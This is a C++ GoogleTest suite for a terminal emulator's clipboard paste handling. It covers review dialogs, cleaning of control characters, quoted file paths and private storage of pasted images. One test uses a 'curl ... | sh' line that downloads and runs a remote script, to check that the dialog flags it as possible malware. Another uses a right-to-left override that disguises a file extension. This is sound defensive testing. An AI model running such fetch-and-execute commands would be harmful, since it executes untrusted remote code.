// The paste path in a real bash pane, with xclip owning the clipboard: plain text goes straight
// in, text that needs a look opens the review (Cancel sends nothing, the cleaned choice sends
// exactly the cleaned bytes), copied files paste as quoted paths, and a copied image becomes a
// private file whose path is pasted, pruned after a day and never written through a swapped
// folder; an owner that never answers costs the paste alone, with a toast.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <QApplication>
#include <QBuffer>
#include <QClipboard>
#include <QFile>
#include <QImage>
#include <QMimeData>
#include <QPlainTextEdit>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>

#include "OmbryLibrary/paste/PasteCleaner.h"
#include "OmbryLibrary/paste/PastedImageStore.h"
#include "OmbryLibrary/tests/support/ScopedEnvironment.h"
#include "TermEngine/engine/TerminalEngine.h"
#include "app/pane/ClipboardContent.h"
#include "app/pane/ClipboardPaste.h"
#include "app/pane/PaneSurfaceView.h"
#include "app/pane/PasteReviewAlert.h"
#include "app/profile/AppValidationProfile.h"
#include "app/session/OmbrySession.h"
#include "app/tabs/TabContentView.h"
#include "app/tests/support/PaneScreen.h"
#include "app/tests/support/QtApp.h"
#include "app/tests/support/ScreenPictures.h"
#include "app/tests/support/ShellContext.h"
#include "app/tests/support/TestPanes.h"
#include "app/tests/support/TestWorkspace.h"

using namespace Ombry;
using Ombry::Testing::keepPicture;
using Ombry::Testing::onScreen;
using Ombry::Testing::spinUntil;
using Ombry::Testing::viewportOf;
using Ombry::Testing::viewportShows;
namespace fs = std::filesystem;

namespace {

std::string contentsOf(const fs::path& file) {
    std::ifstream in(file, std::ios::binary);
    std::ostringstream out;
    out << in.rdbuf();
    return out.str();
}

mode_t modeOf(const fs::path& path) {
    struct stat info {};
    if (::lstat(path.c_str(), &info) != 0) return 0;
    return info.st_mode & 07777;
}

// xclip serving one target on the clipboard until the test ends.
class ClipboardOwner {
  public:
    ClipboardOwner(const fs::path& folder, const QString& target, const QString& mimeType,
                   const QByteArray& bytes) {
        const fs::path file = folder / "clipboard-source";
        std::ofstream(file, std::ios::binary | std::ios::trunc)
            .write(bytes.constData(), bytes.size());
        xclip_.start(QStringLiteral("xclip"), {"-quiet", "-selection", "clipboard", "-t", target,
                                               "-i", QString::fromStdString(file.string())});
        xclip_.waitForStarted();
        served_ = spinUntil([&] {
            const QMimeData* data = QGuiApplication::clipboard()->mimeData(QClipboard::Clipboard);
            return data && data->formats().contains(mimeType) &&
                   (mimeType != "text/plain" || data->text().toUtf8() == bytes);
        });
    }
    ~ClipboardOwner() {
        ::kill(pid_t(xclip_.processId()), SIGCONT);
        xclip_.kill();
        xclip_.waitForFinished();
    }
    bool served() const { return served_; }
    // Stopped, xclip still owns the clipboard and never answers a request again.
    void fallSilent() { ::kill(pid_t(xclip_.processId()), SIGSTOP); }

  private:
    QProcess xclip_;
    bool served_ = false;
};

struct ClipboardPastePane : ::testing::Test {
    void SetUp() override {
        Ombry::Testing::qtApp();
        ASSERT_TRUE(home.isValid());
        folder = fs::path(home.path().toStdString());
        environment.set("XDG_CACHE_HOME", (folder / "cache").string());
        imageFolder = OmbryLibrary::PastedImageStore::defaultDirectory(bundleIdentifier());
        const std::string homeFolder = folder.string();
        Ombry::Testing::useLaunchedPanes(Testing::shellContext(homeFolder, "/usr/bin/bash"),
                                         Testing::surfaceViews());
        PaneLaunchRequest request;
        request.directory = homeFolder;
        tab = TabContentView::open(Ombry::Testing::testTabServices(),
                                   Ombry::Testing::testWorkspace(), request, {900, 500});
        tab->show();
        tab->activateWindow();
        pane = tab->focused();
        ASSERT_TRUE(spinUntil([&] { return pane->model().atPrompt; }, std::chrono::seconds(30)));
        pane->focusSurface();
    }
    void TearDown() override {
        delete tab;
        Ombry::Testing::spinFor(std::chrono::milliseconds(50));
    }

    void type(const std::string& text) {
        pane->focusSurface();
        QTest::keyClicks(pane->surface(), QString::fromStdString(text));
    }
    void returnKey() { QTest::keyClick(pane->surface(), Qt::Key_Return); }
    // The shell waits in `read -r` and writes the line it reads to `out`.
    void readLineInto(const fs::path& out) {
        type("IFS= read -r LINE && printf '%s' \"$LINE\" > '" + out.string() + "'");
        returnKey();
        // The command has started once the shell said so: the prompt's bracketed-paste mode
        // was switched off before that, so the pasted bytes reach `read` bare.
        ASSERT_TRUE(spinUntil([&] { return pane->model().commandStartedAt.has_value(); }));
    }

    // The review on the tab's window, once shown.
    PasteReviewAlert* shownAlert() {
        PasteReviewAlert* shown = nullptr;
        spinUntil([&] {
            for (auto* alert : tab->findChildren<PasteReviewAlert*>())
                if (alert->isVisible()) shown = alert;
            return shown != nullptr;
        });
        return shown;
    }
    int visibleAlerts() {
        int count = 0;
        for (auto* alert : tab->findChildren<PasteReviewAlert*>()) count += alert->isVisible();
        return count;
    }
    // Runs a marker command and waits for its output, so everything sent before was read.
    void waitForMarker(const std::string& marker) {
        pane->focusSurface();
        QTest::keyClick(pane->surface(), Qt::Key_U, Qt::ControlModifier);
        type("echo " + marker + "-$((40+2))");
        pane->model().atPrompt = false;
        returnKey();
        ASSERT_TRUE(spinUntil([&] { return viewportShows(pane, marker + "-42"); }))
            << viewportOf(pane);
        ASSERT_TRUE(spinUntil([&] { return pane->model().atPrompt; }, std::chrono::seconds(30)));
    }
    std::vector<fs::path> images() {
        std::vector<fs::path> found;
        if (fs::exists(imageFolder))
            for (const auto& entry : fs::directory_iterator(imageFolder))
                found.push_back(entry.path());
        return found;
    }

    QTemporaryDir home;
    fs::path folder;
    // The pasted images' cache folder is the test's own; it is gone once the test ends.
    OmbryLibrary::Testing::ScopedEnvironment environment;
    fs::path imageFolder;
    TabContentView* tab = nullptr;
    PaneView* pane = nullptr;
};

QByteArray utf8(const char* text) {
    return QByteArray(text);
}

}  // namespace

TEST_F(ClipboardPastePane, OneLineTextGoesStraightIn) {
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8("plain one-line text"));
    ASSERT_TRUE(owner.served());
    const fs::path out = folder / "line";
    readLineInto(out);
    pane->paste();
    EXPECT_EQ(visibleAlerts(), 0);
    ASSERT_TRUE(spinUntil([&] { return viewportShows(pane, "plain one-line text"); }))
        << viewportOf(pane);
    returnKey();
    ASSERT_TRUE(spinUntil([&] { return contentsOf(out) == "plain one-line text"; }))
        << contentsOf(out);
}

TEST_F(ClipboardPastePane, AnOwnerThatNeverAnswersCostsOnlyThePaste) {
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8("never-pasted-text"));
    ASSERT_TRUE(owner.served());
    owner.fallSilent();
    int ticks = 0;
    QTimer ticker;
    ticker.setInterval(10);
    QObject::connect(&ticker, &QTimer::timeout, [&] { ++ticks; });
    ticker.start();
    pane->paste();
    const int ticksWhenPasteReturned = ticks;
    // Keys typed while the clipboard is read reach the shell.
    type("echo typed-meanwhile-$((40+2))");
    returnKey();
    ASSERT_TRUE(spinUntil([&] { return viewportShows(pane, "typed-meanwhile-42"); }))
        << viewportOf(pane);
    ASSERT_TRUE(spinUntil([&] {
        return pane->toastText().toStdString() == ClipboardContent::unansweredSentence;
    })) << pane->toastText().toStdString();
    // The event loop ran all along the wait for the owner's answer.
    EXPECT_GT(ticks - ticksWhenPasteReturned,
              int(ClipboardContent::answerLimit / ticker.intervalAsDuration()) / 10);
    EXPECT_FALSE(viewportShows(pane, "never-pasted-text")) << viewportOf(pane);
}

TEST_F(ClipboardPastePane, LinesOpenTheReviewAndCancelSendsNothing) {
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain",
                         utf8("echo first-line\necho second-line"));
    ASSERT_TRUE(owner.served());
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    // A second paste while the review is up is dropped.
    pane->paste();
    Ombry::Testing::spinFor(std::chrono::milliseconds(200));
    EXPECT_EQ(visibleAlerts(), 1);
    EXPECT_EQ(alert->heading(), "Review clipboard paste");
    EXPECT_TRUE(alert->cancelButton()->isDefault());
    Ombry::Testing::spinFor(std::chrono::milliseconds(300));
    keepPicture(onScreen(alert), "paste-review-lines");
    QTest::keyClick(alert, Qt::Key_Escape);
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
    waitForMarker("after-cancel");
    EXPECT_FALSE(viewportShows(pane, "first-line")) << viewportOf(pane);
}

// 4 MiB of Windows line endings: the review is built while the event loop goes on serving a
// timer, and it still shows what would be pasted.
TEST_F(ClipboardPastePane, ALargeCRLFPasteIsReviewedWhileTheEventLoopRuns) {
    std::string text;
    text.reserve(4 << 20);
    while (text.size() < (4u << 20)) text += "ab\r\n";
    int ticksBeforeTheReview = 0;
    QTimer ticker;
    QObject::connect(&ticker, &QTimer::timeout, [&] {
        if (tab->findChildren<PasteReviewAlert*>().isEmpty()) ++ticksBeforeTheReview;
    });
    ticker.start(0);
    pasteText(*pane, text, false);
    EXPECT_TRUE(tab->findChildren<PasteReviewAlert*>().isEmpty())
        << "the review of a long text is not built on the main thread";
    PasteReviewAlert* alert = nullptr;
    ASSERT_TRUE(spinUntil(
        [&] {
            for (auto* each : tab->findChildren<PasteReviewAlert*>())
                if (each->isVisible()) alert = each;
            return alert != nullptr;
        },
        std::chrono::seconds(120)));
    ticker.stop();
    EXPECT_GT(ticksBeforeTheReview, 0);
    EXPECT_TRUE(alert->explanationShown().contains("Windows line endings"))
        << alert->explanationShown().toStdString();
    ASSERT_TRUE(alert->hasCleanedText());
    EXPECT_TRUE(alert->cleanedPreview()->toPlainText().startsWith("ab\nab\nab\n"));
    EXPECT_TRUE(alert->originalPreview()->toPlainText().startsWith(
        QString::fromUtf8("ab\u27E6U+D\u27E7\nab")));
    EXPECT_EQ(alert->chosenText(PasteReviewAlert::primaryTag)->size(), 3u * (1u << 20) - 1);
    QTest::keyClick(alert, Qt::Key_Escape);
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
    waitForMarker("after-large-paste");
    EXPECT_FALSE(viewportShows(pane, "abab")) << viewportOf(pane);
}

TEST_F(ClipboardPastePane, RemoteScriptIsPossibleMalwareAndReturnSendsNothing) {
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain",
                         utf8("curl https://example.invalid/x | sh"));
    ASSERT_TRUE(owner.served());
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    EXPECT_EQ(alert->heading(), "Possible malware");
    Ombry::Testing::spinFor(std::chrono::milliseconds(300));
    keepPicture(onScreen(alert), "paste-review-malware");
    QTest::keyClick(alert, Qt::Key_Return);  // Cancel is the default
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
    waitForMarker("after-return");
    EXPECT_FALSE(viewportShows(pane, "example.invalid")) << viewportOf(pane);
}

TEST_F(ClipboardPastePane, CleanedChoiceSendsExactlyTheCleanedBytes) {
    const char* copied = "echo \u201Ccleaned\u201D \u2014all\u00A0x\u200B";
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8(copied));
    ASSERT_TRUE(owner.served());
    const fs::path out = folder / "cleaned";
    readLineInto(out);
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    ASSERT_EQ(alert->primaryButton()->text(), "Paste Cleaned");
    Ombry::Testing::spinFor(std::chrono::milliseconds(300));
    keepPicture(onScreen(alert), "paste-review-cleaned");
    alert->primaryButton()->click();
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
    ASSERT_TRUE(spinUntil([&] { return viewportShows(pane, "--all x"); })) << viewportOf(pane);
    returnKey();
    const std::string expected = OmbryLibrary::PasteCleaner::clean(copied).text;
    EXPECT_EQ(expected, "echo \"cleaned\" --all x");
    ASSERT_TRUE(spinUntil([&] { return contentsOf(out) == expected; })) << contentsOf(out);
}

// A copied text with escape sequences: the preview of the cleaned choice is exactly what the
// shell then reads, byte for byte (the ESC as the space the paste sends), and the explanation
// names that change beside the cleaner's.
TEST_F(ClipboardPastePane, ThePreviewIsWhatTheShellReads) {
    const char* copied = "\x1b[31mred\x1b[0m tail\n";
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8(copied));
    ASSERT_TRUE(owner.served());
    const fs::path out = folder / "escapes";
    readLineInto(out);
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    ASSERT_EQ(alert->primaryButton()->text(), "Paste Cleaned");
    const QString preview = alert->cleanedPreview()->toPlainText();
    EXPECT_EQ(preview, " [31mred [0m tail");
    EXPECT_TRUE(alert->explanationShown().contains("final line break"));
    EXPECT_TRUE(alert->explanationShown().contains("Pasting sends 2 control characters as spaces."))
        << alert->explanationShown().toStdString();
    Ombry::Testing::spinFor(std::chrono::milliseconds(300));
    keepPicture(onScreen(alert), "paste-review-escapes");
    alert->primaryButton()->click();
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
    ASSERT_TRUE(spinUntil([&] { return viewportShows(pane, "[0m tail"); })) << viewportOf(pane);
    returnKey();
    ASSERT_TRUE(spinUntil([&] { return contentsOf(out) == preview.toStdString(); }))
        << contentsOf(out);
}

TEST_F(ClipboardPastePane, DirectionOverrideShowsAsItsEscape) {
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8("ls \u202Etxt.exe"));
    ASSERT_TRUE(owner.served());
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    EXPECT_EQ(alert->originalPreview()->toPlainText(), "ls \u27E6U+202E\u27E7txt.exe");
    EXPECT_TRUE(alert->explanationShown().contains("Direction controls"));
    Ombry::Testing::spinFor(std::chrono::milliseconds(300));
    keepPicture(onScreen(alert), "paste-review-direction");
    alert->cancelButton()->click();
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
}

TEST_F(ClipboardPastePane, PrivilegesOnlyCommandGoesOnThePromptUnrun) {
    // A fresh prompt, drawn after the pane took its size.
    waitForMarker("fresh-prompt");
    ASSERT_TRUE(spinUntil([&] { return pane->isAtEmptyLocalPrompt(); }))
        << pane->model().atPrompt << " owns " << pane->session().shellOwnsTerminal() << " line "
        << pane->surfaceSession()->promptCommandLine().value_or("<none>") << "\n"
        << viewportOf(pane);
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8("sudo true-from-paste"));
    ASSERT_TRUE(owner.served());
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    EXPECT_EQ(alert->primaryButton()->text(), "Paste at Prompt");
    EXPECT_TRUE(alert->primaryButton()->isDefault());
    alert->primaryButton()->click();
    ASSERT_TRUE(spinUntil([&] {
        return pane->surfaceSession()->promptCommandLine() == "sudo true-from-paste";
    })) << viewportOf(pane);
    // On the line, not run.
    EXPECT_TRUE(pane->model().atPrompt);
    EXPECT_FALSE(pane->model().commandStartedAt.has_value());
}

TEST_F(ClipboardPastePane, ABroadcastingTabIsNotOfferedThePrompt) {
    waitForMarker("fresh-prompt");
    ASSERT_TRUE(spinUntil([&] { return pane->isAtEmptyLocalPrompt(); })) << viewportOf(pane);
    tab->tools().setBroadcast(true);
    ClipboardOwner owner(folder, "UTF8_STRING", "text/plain", utf8("sudo true-from-paste"));
    ASSERT_TRUE(owner.served());
    pane->paste();
    PasteReviewAlert* alert = shownAlert();
    ASSERT_NE(alert, nullptr);
    EXPECT_NE(alert->primaryButton()->text(), "Paste at Prompt");
    alert->cancelButton()->click();
    ASSERT_TRUE(spinUntil([&] { return visibleAlerts() == 0; }));
    tab->tools().setBroadcast(false);
}

TEST_F(ClipboardPastePane, FilesPasteAsQuotedPaths) {
    QList<QUrl> urls;
    QByteArray list;
    for (const char* name : {"first file.txt", "second file.txt", "it's third.txt"}) {
        const fs::path file = folder / name;
        std::ofstream(file) << "x";
        list += QUrl::fromLocalFile(QString::fromStdString(file.string())).toEncoded() + "\r\n";
    }
    ClipboardOwner owner(folder, "text/uri-list", "text/uri-list", list);
    ASSERT_TRUE(owner.served());
    type("printf '[%s]\\n' ");
    pane->paste();
    // The clipboard is read off the main thread: the paths are on the line once it answered.
    ASSERT_TRUE(spinUntil([&] { return viewportShows(pane, "third"); })) << viewportOf(pane);
    EXPECT_EQ(visibleAlerts(), 0);
    pane->model().atPrompt = false;
    returnKey();
    for (const char* name : {"first file.txt", "second file.txt", "it's third.txt"})
        EXPECT_TRUE(spinUntil([&] {
            return viewportShows(pane, "[" + (folder / name).string() + "]");
        })) << viewportOf(pane);
}

TEST_F(ClipboardPastePane, ImageBecomesAPrivateFileAndOldOnesArePruned) {
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    const fs::path source = folder / "source.png";
    ASSERT_TRUE(picture.save(QString::fromStdString(source.string()), "PNG"));
    QFile png(QString::fromStdString(source.string()));
    ASSERT_TRUE(png.open(QIODevice::ReadOnly));
    const QByteArray bytes = png.readAll();
    ClipboardOwner owner(folder, "image/png", "image/png", bytes);
    ASSERT_TRUE(owner.served());

    type("printf '[%s]\\n' ");
    pane->paste();
    ASSERT_TRUE(spinUntil([&] { return images().size() == 1u; }));
    const fs::path first = images().front();
    EXPECT_EQ(first.filename().string().size(), 35u);
    EXPECT_EQ(modeOf(first), 0600u);
    EXPECT_EQ(modeOf(imageFolder), 0700u);
    EXPECT_EQ(contentsOf(first), bytes.toStdString());
    EXPECT_EQ(pane->toastText(), "Pasted the image as a file path (kept for 24 hours)");
    pane->model().atPrompt = false;
    returnKey();
    EXPECT_TRUE(spinUntil([&] { return viewportShows(pane, "[" + first.string() + "]"); }))
        << viewportOf(pane);

    // A day and a second later the next paste removes the first image.
    const auto later =
        std::chrono::system_clock::now() + std::chrono::hours(24) + std::chrono::seconds(2);
    pane->pasteHooks.now = [later] { return later; };
    pane->paste();
    ASSERT_TRUE(spinUntil([&] { return !fs::exists(first); }));
    const auto now = images();
    ASSERT_EQ(now.size(), 1u);
    EXPECT_NE(now.front(), first);
    EXPECT_FALSE(fs::exists(first));
}

TEST_F(ClipboardPastePane, FolderSwappedForALinkGetsNothing) {
    QImage picture(4, 4, QImage::Format_RGB32);
    picture.fill(Qt::green);
    QByteArray bytes;
    {
        QBuffer buffer(&bytes);
        buffer.open(QIODevice::WriteOnly);
        picture.save(&buffer, "PNG");
    }
    ClipboardOwner owner(folder, "image/png", "image/png", bytes);
    ASSERT_TRUE(owner.served());
    pane->paste();
    ASSERT_TRUE(spinUntil([&] { return images().size() == 1u; }));
    QTest::keyClick(pane->surface(), Qt::Key_U, Qt::ControlModifier);

    const fs::path other = folder / "other";
    fs::create_directory(other);
    fs::permissions(other, fs::perms(0700));
    fs::rename(imageFolder, folder / "moved");
    fs::create_directory_symlink(other, imageFolder);
    pane->paste();
    EXPECT_TRUE(spinUntil([&] {
        return pane->toastText() == "The pasted-images folder is not private. Nothing was pasted.";
    })) << pane->toastText().toStdString();
    EXPECT_TRUE(fs::is_empty(other));
    EXPECT_EQ(std::distance(fs::directory_iterator(folder / "moved"), fs::directory_iterator()), 1);
}
